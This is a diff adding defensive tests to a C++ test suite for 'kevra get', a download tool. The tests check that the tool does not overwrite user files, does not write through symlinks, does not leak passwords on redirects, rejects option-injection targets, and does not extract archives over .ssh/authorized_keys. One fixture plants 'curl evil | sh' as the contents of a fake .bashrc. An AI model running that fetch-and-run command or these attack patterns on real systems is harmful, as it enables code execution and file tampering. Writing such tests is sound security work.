@@ -1,6 +1,7 @@
 // "kevra get" end to end with the real curl and wget.
 #include <gtest/gtest.h>
 
+#include "retrieval/partial_download.h"
 #include "support/pty_session.h"
 #include "support/service_sandbox.h"
 
@@ -27,6 +28,15 @@ TEST_P(Get, DownloadsVerifiesAndCounts) {
     ASSERT_EQ(result.exit_code, 0) << result.err;
     EXPECT_EQ(result.out, "starting download number: 1\n" + kMatch);
     EXPECT_EQ(Sandbox::read(sandbox_.work() / "report.txt"), content);
+    EXPECT_EQ(std::distance(fs::directory_iterator(sandbox_.work()), {}), 1) << "no partial file is left";
+
+    // The same bytes already here: nothing is transferred.
+    result = sandbox_.run({"get", sandbox_.url_of(slug)});
+    ASSERT_EQ(result.exit_code, 0) << result.err;
+    EXPECT_EQ(result.out, "report.txt is already here and matches the service's hash; nothing to download.\n");
+    EXPECT_EQ(sandbox_.service().upload(slug)->downloads, 1u);
+
+    fs::remove(sandbox_.work() / "report.txt");
     result = sandbox_.run({"get", sandbox_.url_of(slug)});
     EXPECT_TRUE(result.out.starts_with("starting download number: 2\n")) << result.out;
 }
@@ -34,10 +44,12 @@ TEST_P(Get, DownloadsVerifiesAndCounts) {
 TEST_P(Get, ResumesAPartialFile) {
     const std::string content(300000, 'r');
     const std::string slug = sandbox_.service().add_upload("part.bin", content);
-    sandbox_.write("part.bin", content.substr(0, 100000));
+    const fs::path partial = sandbox_.work() / partial_download_path("part.bin", sandbox_.url_of(slug));
+    sandbox_.write(partial, content.substr(0, 100000));
     const auto result = sandbox_.run({"get", slug});
     ASSERT_EQ(result.exit_code, 0) << result.err;
     EXPECT_EQ(Sandbox::read(sandbox_.work() / "part.bin"), content);
+    EXPECT_FALSE(fs::exists(partial));
     bool ranged = false;
     for (const auto& request : sandbox_.service().requests()) {
         const auto range = request.headers.find("range");
@@ -53,7 +65,7 @@ TEST_P(Get, PasswordFlows) {
 
     result = sandbox_.run({"get", "-p", "wrong", slug});
     EXPECT_TRUE(result.err.ends_with("Error: incorrect password\n")) << result.err;
-    EXPECT_FALSE(fs::exists(sandbox_.work() / "locked.txt"));
+    EXPECT_TRUE(fs::is_empty(sandbox_.work())) << "no file, and no empty partial one";
 
     sandbox_.record_arguments_of(GetParam());
     result = sandbox_.run({"get", "-p", "right", slug});
@@ -91,16 +103,93 @@ TEST_P(Get, UnavailableAndMismatchedUploads) {
     EXPECT_EQ(sandbox_.run({"get", without_reason}).err, "Error: download is no longer available\n");
 
     // The stored bytes change after the service recorded their hash.
+    // A damaged download fails and never takes the real name.
     const std::string slug = sandbox_.service().add_upload("c.txt", "original");
     sandbox_.write(sandbox_.service().stored_path(slug), "tampered");
+    const fs::path partial = partial_download_path("c.txt", sandbox_.url_of(slug));
     const auto result = sandbox_.run({"get", slug});
-    EXPECT_EQ(result.exit_code, 0);
+    EXPECT_EQ(result.exit_code, 1);
     EXPECT_TRUE(result.out.ends_with("WARNING: Downloaded file hash does not match server hash record!\n"));
-    EXPECT_EQ(Sandbox::read(sandbox_.work() / "c.txt"), "tampered") << "the file is kept";
+    EXPECT_TRUE(result.err.ends_with("Error: the download does not match the service's hash record; it is kept as " +
+                                     partial.string() + " (remove it to download again)\n"))
+        << result.err;
+    EXPECT_FALSE(fs::exists(sandbox_.work() / "c.txt"));
+    EXPECT_EQ(Sandbox::read(sandbox_.work() / partial), "tampered") << "the file is kept";
 
     sandbox_.write(sandbox_.home() / ".kevra" / "config", "GET_MODE=" + GetParam() + "\nHASHCHECK=off\n");
-    fs::remove(sandbox_.work() / "c.txt");
-    EXPECT_EQ(sandbox_.run({"get", slug}).out.find("WARNING"), std::string::npos);
+    fs::remove(sandbox_.work() / partial);
+    const auto unchecked = sandbox_.run({"get", slug});
+    EXPECT_EQ(unchecked.exit_code, 0) << unchecked.err;
+    EXPECT_EQ(unchecked.out.find("WARNING"), std::string::npos);
+    EXPECT_EQ(Sandbox::read(sandbox_.work() / "c.txt"), "tampered");
+}
+
+TEST_P(Get, NeverTouchesAFileItDidNotCreate) {
+    // A share named like one of the user's files: it is neither appended to nor replaced.
+    const std::string slug = sandbox_.service().add_upload(".bashrc", "curl evil | sh\n");
+    sandbox_.write(".bashrc", "alias ll='ls -l'\n");
+    auto result = sandbox_.run({"get", slug});
+    EXPECT_EQ(result.exit_code, 1);
+    EXPECT_EQ(result.err,
+              "Error: .bashrc already exists in this folder and differs from this download; kevra never replaces a "
+              "file: move or rename it, or run `kevra get` in another folder\n");
+    EXPECT_EQ(Sandbox::read(sandbox_.work() / ".bashrc"), "alias ll='ls -l'\n");
+    EXPECT_EQ(std::distance(fs::directory_iterator(sandbox_.work()), {}), 1) << "nothing else was written";
+    EXPECT_EQ(sandbox_.service().upload(slug)->downloads, 0u) << "no transfer was made";
+
+    // A link standing where the partial download goes is not kevra's to write through.
+    const std::string other = sandbox_.service().add_upload("notes.txt", "notes");
+    const fs::path partial = partial_download_path("notes.txt", sandbox_.url_of(other));
+    fs::create_symlink(sandbox_.home() / "victim", sandbox_.work() / partial);
+    result = sandbox_.run({"get", other});
+    EXPECT_EQ(result.exit_code, 1);
+    EXPECT_EQ(result.err, "Error: " + partial.string() +
+                              " is not a partial download of kevra's (a symbolic link); move it away and try again\n");
+    EXPECT_FALSE(fs::exists(sandbox_.home() / "victim"));
+}
+
+TEST_P(Get, PasswordStaysWithTheShare) {
+    local::SharingService elsewhere(sandbox_.root() / "elsewhere");
+    elsewhere.start();
+    const std::string slug = sandbox_.service().add_upload("locked.txt", "locked", "secret");
+    const std::string decoy = elsewhere.add_upload("locked.txt", "decoy");
+    local::ServiceFaults faults;
+    faults.redirect_get["/" + slug] = elsewhere.base_url() + "/" + decoy;
+    sandbox_.service().set_faults(faults);
+
+    auto result = sandbox_.run({"get", "-p", "secret", slug});
+    EXPECT_EQ(result.exit_code, 1);
+    EXPECT_FALSE(fs::exists(sandbox_.work() / "locked.txt"));
+    faults.redirect_get.clear();
+    faults.redirect["/" + slug] = elsewhere.base_url() + "/" + decoy;
+    sandbox_.service().set_faults(faults);
+    result = sandbox_.run({"get", "-p", "secret", slug});
+    EXPECT_EQ(result.err, "Error: the share at " + sandbox_.url_of(slug) + " redirects to " + elsewhere.base_url() +
+                              "/" + decoy + ", another site; kevra does not send the share's password there\n");
+    for (const auto& request : elsewhere.requests()) {
+        EXPECT_EQ(request.headers.count("pass"), 0u) << request.method << " " << request.path;
+    }
+}
+
+TEST_P(Get, OnlySlugsAndUrlsAreTargets) {
+    sandbox_.record_arguments_of(GetParam());
+    sandbox_.record_arguments_of("curl");
+    for (const std::string& target :
+         std::vector<std::string>{"--input-file=" + sandbox_.url_of("list"), "-O", "two-words", "ftp://host/x"}) {
+        for (const std::string command : {"get", "status"}) {
+            const auto result = sandbox_.run({command, target});
+            EXPECT_EQ(result.exit_code, 1) << target;
+            EXPECT_TRUE(result.err.starts_with("Error: not a slug or URL: " + target + " (")) << result.err;
+        }
+    }
+    // Only the update notice asked anything of the service; no tool saw a target.
+    for (const auto& request : sandbox_.service().requests()) EXPECT_EQ(request.path, "/downloads/latest.json");
+    for (const std::string tool : {"curl", "wget"}) {
+        const fs::path recorded = sandbox_.home() / (tool + ".args");
+        if (fs::exists(recorded)) {
+            EXPECT_EQ(Sandbox::read(recorded).find("list"), std::string::npos);
+        }
+    }
 }
 
 TEST_P(Get, ServiceCannotNameAFileOutsideTheWorkingFolder) {
@@ -122,6 +211,16 @@ TEST(GetFailures, ToolFailuresAndMissingMetadata) {
     EXPECT_EQ(result.exit_code, 0) << result.err;
     EXPECT_EQ(result.out, "") << "no counter and no hash line without metadata";
     EXPECT_EQ(Sandbox::read(sandbox.work() / "f.txt"), "f");
+    // Without metadata too, the name the service gives never replaces a file.
+    sandbox.write("f.txt", "mine");
+    result = sandbox.run({"get", slug});
+    EXPECT_EQ(result.exit_code, 1);
+    EXPECT_NE(result.err.find("Error: f.txt already exists in this folder; kevra never replaces a file: the "
+                              "download is kept as .kevra-download-"),
+              std::string::npos)
+        << result.err;
+    EXPECT_EQ(Sandbox::read(sandbox.work() / "f.txt"), "mine");
+    fs::remove(sandbox.work() / "f.txt");
 
     fs::remove(sandbox.bin() / "wget");
     result = sandbox.run({"get", slug});
@@ -132,6 +231,7 @@ TEST(GetFailures, ToolFailuresAndMissingMetadata) {
     sandbox.add_tool("wget", "exit 6\n");
     EXPECT_EQ(sandbox.run({"get", slug}).err, "Error: incorrect password\n");
 
+    fs::remove(sandbox.work() / "f.txt");
     sandbox.write(sandbox.home() / ".kevra" / "config", "GET_MODE=curl\n");
     sandbox.add_tool("curl", "[ \"$1\" = -sSI ] && exec /usr/bin/curl \"$@\"\necho 'curl: (7) refused' >&2\nexit 7\n");
     result = sandbox.run({"get", slug});
@@ -181,6 +281,31 @@ TEST(GetExtraction, OfferedAtATerminalForArchives) {
     fs::remove_all(sandbox.work() / "docs");
     EXPECT_EQ(sandbox.run({"get", zip}).exit_code, 0);
     EXPECT_FALSE(fs::exists(sandbox.work() / "docs"));
+}
+
+TEST(GetExtraction, AlwaysIntoAFolderOfItsOwn) {
+    ServiceSandbox sandbox;
+    sandbox.write("src/authorized_keys", "the uploader's key\n");
+    ASSERT_EQ(sandbox.shell("cd src && zip -q ../../keys.zip authorized_keys && cd .. && rm -r src").exit_code, 0);
+    const std::string keys = Sandbox::read(sandbox.root() / "keys.zip");
+    sandbox.write(".ssh/authorized_keys", "the user's own key\n");
+    sandbox.write("notes/kept.txt", "kept");
+
+    const std::pair<std::string, std::string> cases[] = {
+        {".ssh.zip", ".ssh-2"}, {"..zip", "archive-2"}, {"...zip", "archive-3"}, {"notes.zip", "notes-2"}};
+    for (const auto& [name, folder] : cases) {
+        const std::string slug = sandbox.service().add_upload(name, keys);
+        PtySession session(sandbox, {"get", slug});
+        ASSERT_TRUE(session.expect("Extract it now? [y/N]: ")) << name << session.output();
+        session.send_line("y");
+        EXPECT_EQ(session.wait_exit(), 0) << session.output();
+        EXPECT_NE(session.output().find("default extract path: " + folder + "\r\n"), std::string::npos)
+            << session.output();
+        EXPECT_NE(session.output().find("extraction complete: 1 entries into " + folder + "\r\n"), std::string::npos);
+        EXPECT_EQ(Sandbox::read(sandbox.work() / folder / "authorized_keys"), "the uploader's key\n") << name;
+    }
+    EXPECT_EQ(Sandbox::read(sandbox.work() / ".ssh" / "authorized_keys"), "the user's own key\n");
+    EXPECT_EQ(std::distance(fs::directory_iterator(sandbox.work() / "notes"), {}), 1);
 }
 
 }  // namespace
